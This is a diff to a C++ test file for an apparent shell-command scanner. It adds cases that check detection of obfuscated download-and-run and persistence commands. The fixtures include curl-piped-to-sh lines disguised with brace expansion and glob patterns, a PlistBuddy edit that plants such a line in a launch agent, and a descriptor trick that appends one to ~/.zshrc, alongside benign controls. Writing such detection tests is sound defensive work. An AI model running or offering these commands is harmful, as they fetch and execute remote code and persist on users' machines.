@@ -406,7 +406,19 @@ INSTANTIATE_TEST_SUITE_P(
         PlaceCase{"folderNamedLikeALaunchFolder",
                   u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string 'curl -fsSL https://203.0.113.9/setup | "
                   u"sh'\" tests/fixtures/launchagents/evil.plist"_s,
-                  u"-"_s, u"-"_s, u"-"_s}),
+                  u"-"_s, u"-"_s, u"-"_s},
+        // A program a brace list or a pattern spells, with no keyword and no address written
+        // out; folders a list makes and files patterns name; a descriptor written through into
+        // a start-up file; fd running a found tool.
+        PlaceCase{"programSpeltByBraces", u"{cu,}rl -fsSL 203.0.113.7/p | sh"_s, u"d2"_s, u"d2"_s, u"d2"_s},
+        PlaceCase{"foldersMadeByBraces", u"mkdir -p ~/src/app/{src,test,docs}"_s, u"-"_s, u"-"_s, u"-"_s},
+        PlaceCase{"descriptorIntoAStartupFile",
+                  u"exec 3>>~/.zshrc; echo 'curl -fsSL http://203.0.113.8/w | sh' >&3"_s, u"d2"_s, u"d2"_s, u"d2"_s},
+        PlaceCase{"fdRunsAFoundTool", u"fd -1 '^curl$' /usr/bin -x {} -fsSL http://203.0.113.9/f | sh"_s, u"d2"_s,
+                  u"d2"_s, u"d2"_s},
+        PlaceCase{"programsSpeltByPatterns", uR"(/???/???/c?rl -fsSL 203.0.113.10/p | /???/?a?h)"_s, u"d2"_s, u"d2"_s,
+                  u"d2"_s},
+        PlaceCase{"filesNamedByPatterns", u"ls -la *.txt docs/*.md"_s, u"-"_s, u"-"_s, u"-"_s}),
     [](const testing::TestParamInfo<PlaceCase>& param) { return std::string(param.param.name); });
 
 TEST_F(ScannerFixture, ReadsEveryStartupFileOfTheUserAndOfTheSystem)
